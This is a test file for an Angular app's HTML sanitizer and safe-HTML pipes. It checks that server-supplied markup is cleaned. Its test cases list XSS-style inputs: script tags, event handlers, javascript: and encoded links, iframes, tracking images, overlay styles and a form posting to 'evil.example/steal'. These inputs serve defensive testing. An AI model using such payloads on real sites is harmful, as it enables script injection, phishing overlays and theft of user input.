import { TestBed } from '@angular/core/testing';
import { ChangeDetectionStrategy, Component, signal } from '@angular/core';
import { SafeHtmlPipe } from './safe-html.pipe';
import { SafeHtmlLaterPipe } from './safe-html-later.pipe';
import { sanitizeServerHtml } from './server-html';
import { ServerRoots } from '../../core/settings/server-roots';

describe('sanitizeServerHtml', () => {
  it.each([
    ['a script element', '<p>Terms<script>window.__pwned = 1</script></p>', '<p>Terms</p>'],
    [
      'an onerror handler',
      '<img src="x.png" onerror="window.__pwned = 1">',
      '<img src="x.png" alt="">',
    ],
    [
      'an onclick handler beside a style',
      '<div onclick="window.__pwned = 1" style="color: red">Tap</div>',
      '<div style="color: red">Tap</div>',
    ],
    ['a javascript: link', '<a href="javascript:window.__pwned = 1">Open</a>', '<a>Open</a>'],
    [
      'a javascript: link in mixed case with blanks',
      '<a href="  JaVaScRiPt:window.__pwned = 1">Open</a>',
      '<a>Open</a>',
    ],
    [
      'an entity-encoded javascript: link',
      '<a href="&#106;avascript:window.__pwned = 1">Open</a>',
      '<a>Open</a>',
    ],
    [
      'a data: page as a link',
      '<a href="data:text/html,<script>window.__pwned = 1</script>">Open</a>',
      '<a>Open</a>',
    ],
    [
      'an inline frame',
      '<p>a</p><iframe src="javascript:window.__pwned = 1"></iframe>',
      '<p>a</p>',
    ],
    ['a plug-in object', '<object data="x.swf"></object><embed src="x.swf">', ''],
    [
      'a script inside svg',
      '<svg><script>window.__pwned = 1</script><circle r="2"></circle></svg>',
      '',
    ],
    ['an event handler on svg', '<svg onload="window.__pwned = 1"></svg>', ''],
    [
      'a form that posts off-site, with its controls',
      '<p>Code:</p><form action="https://evil.example/steal"><input name="c"><button>Send</button></form>',
      '<p>Code:</p>',
    ],
    [
      'a style sheet that hides the app',
      '<style>ion-app{display:none}</style><p>Closed</p>',
      '<p>Closed</p>',
    ],
    [
      'links to style sheets, meta refreshes and a base address',
      '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>a</p>',
      '<p>a</p>',
    ],
    [
      'a full-screen fixed link over everything',
      '<a href="https://evil.example" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;color:red">Win</a>',
      '<a href="https://evil.example/" style="width:100%; height:100%; color:red" target="_blank" rel="noopener noreferrer">Win</a>',
    ],
    [
      'sticky and absolute positioning, shifts and negative margins',
      '<div style="position: sticky; top: 0">a</div><div style="position:absolute;inset:0">b</div><p style="transform:translateY(-900px);margin:-500px 0 0 0;color:blue">c</p>',
      '<div>a</div><div>b</div><p style="color:blue">c</p>',
    ],
    [
      'addresses fetched from a style, also when escaped',
      '<p style="background:url(https://track.example/p.gif);color:red">a</p><p style="background:u\\72l(https://track.example/q.gif)">b</p>',
      '<p style="color:red">a</p><p>b</p>',
    ],
    [
      'pictures from elsewhere, over plain http, from another scheme or protocol-relative',
      '<img src="https://track.example/p.gif"><img src="http://track.example/p.gif"><img src="//track.example/p.gif"><img src="data:image/svg+xml,<svg onload=alert(1)>">',
      '<img alt=""><img alt=""><img alt=""><img alt="">',
    ],
    [
      'link addresses that leave the app: plain http, mail, other schemes, protocol-relative tricks',
      '<a href="http://evil.example">1</a><a href="mailto:a@b.c">2</a><a href="//evil.example">3</a><a href="/\\evil.example">4</a><a href="/%09/evil.example">5</a>',
      '<a>1</a><a>2</a><a>3</a><a href="/evil.example">4</a><a href="/%09/evil.example">5</a>',
    ],
    [
      'ids, classes and data attributes, which could reach the app’s own rules',
      '<p id="app" class="ion-page" data-x="1" aria-hidden="true">a</p>',
      '<p>a</p>',
    ],
    [
      'the app’s own classes beside the invoice classes it styles on purpose',
      '<div class="invoiceHtmlSection ion-page overlay"><table class="invoiceHeader modal-wrapper"></table></div>',
      '<div class="invoiceHtmlSection"><table class="invoiceHeader"></table></div>',
    ],
    [
      'sizes taller than the screen, which would wall off what is below',
      '<div style="height:5000px;background:red;color:#fff">a</div><p style="min-height: 200vh">b</p><p style="font-size:90em;line-height:100">c</p><p style="padding:3000px 0;zoom:40">d</p><img height="9999" width="20">',
      '<div style="background:red; color:#fff">a</div><p>b</p><p>c</p><p>d</p><img width="20" alt="">',
    ],
    [
      'a link whose address hides its host behind a user name',
      '<a href="https://kimo.example@evil.example/">1</a><a href="https://u:p@kimo.example/">2</a>',
      '<a>1</a><a>2</a>',
    ],
  ])('removes %s', (_, html, expected) => {
    expect(sanitizeServerHtml(html)).toBe(expected);
  });

  it.each([
    ['inline styles', '<p style="color: #d0021b; font-weight: bold">Valid until 31 July</p>'],
    ['lists, emphasis and line breaks', '<ul><li><b>One</b></li><li><i>Two</i><br>more</li></ul>'],
    ['headings and paragraphs', '<h3>Wallet</h3><p>Top-ups are final.</p>'],
    [
      'an https link, opened outside the app',
      '<a href="https://kimo.example/terms" target="_blank" rel="noopener noreferrer">Full terms</a>',
    ],
    ['a link to a route of the app', '<a href="/kimo-point?from=notice">Points</a>'],
    [
      'a table with its layout attributes',
      '<table border="1" cellpadding="2"><tbody><tr><td colspan="2" align="center">x</td></tr></tbody></table>',
    ],
    [
      'sizes within the screen',
      '<div style="height: 300px; line-height: 1.5; font-size: 2em; padding: 1em 0">a</div><img height="120" alt="">',
    ],
    [
      'relative positioning and ordinary margins',
      '<p style="position: relative; margin: 4px 0">a</p>',
    ],
    [
      'a picture of the app',
      '<img src="./../../assets/image/CORVANE_app_closed_shop_mode.gif" alt="">',
    ],
    [
      'a picture of the order server',
      `<img src="${ServerRoots.ADMIN_WEB_ROOT}uploads/notice.png" alt="">`,
    ],
    ['an inline raster picture', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">'],
  ])('keeps %s', (_, html) => {
    expect(sanitizeServerHtml(html)).toBe(html);
  });

  it.each([
    [null, ''],
    [undefined, ''],
    [{ html: '<p>x</p>' }, ''],
    [['<p>x</p>'], ''],
    ['', ''],
    [12, '12'],
  ])('reads %j as %j', (value, expected) => {
    expect(sanitizeServerHtml(value)).toBe(expected);
  });
});

@Component({
  selector: 'app-markup-probe',
  imports: [SafeHtmlPipe],
  template: `<div data-testid="markup" [innerHTML]="html() | safeHtml"></div>`,
  changeDetection: ChangeDetectionStrategy.OnPush,
})
class MarkupProbe {
  readonly html = signal<unknown>('');
}

@Component({
  selector: 'app-later-markup-probe',
  imports: [SafeHtmlLaterPipe],
  template: `<div data-testid="markup" [innerHTML]="(html() | safeHtmlLater)()"></div>`,
  changeDetection: ChangeDetectionStrategy.OnPush,
})
class LaterMarkupProbe {
  readonly html = signal<unknown>('');
}

describe.each([
  ['SafeHtmlPipe', MarkupProbe],
  ['SafeHtmlLaterPipe (cleaning code fetched on first use)', LaterMarkupProbe],
])('%s', (_name, probe) => {
  it('puts the cleaned markup on the screen with its inline styles, and runs nothing', async () => {
    const fixture = TestBed.createComponent<{ html: ReturnType<typeof signal<unknown>> }>(probe);
    fixture.componentInstance.html.set(
      '<p style="color: red">Terms</p><img src="x" onerror="window.__pwned = 1"><script>window.__pwned = 2</script>',
    );
    fixture.detectChanges();
    const block = (fixture.nativeElement as HTMLElement).querySelector('[data-testid="markup"]')!;
    // Whatever is shown before the cleaning code is in, the raw text never is.
    expect(block.innerHTML).not.toContain('onerror');
    await vi.waitFor(() => {
      fixture.detectChanges();
      expect(block.innerHTML).toBe('<p style="color: red">Terms</p><img src="x" alt="">');
    });
    expect((window as { __pwned?: unknown }).__pwned).toBeUndefined();

    fixture.componentInstance.html.set(null);
    await vi.waitFor(() => {
      fixture.detectChanges();
      expect(block.innerHTML).toBe('');
    });
  });
});
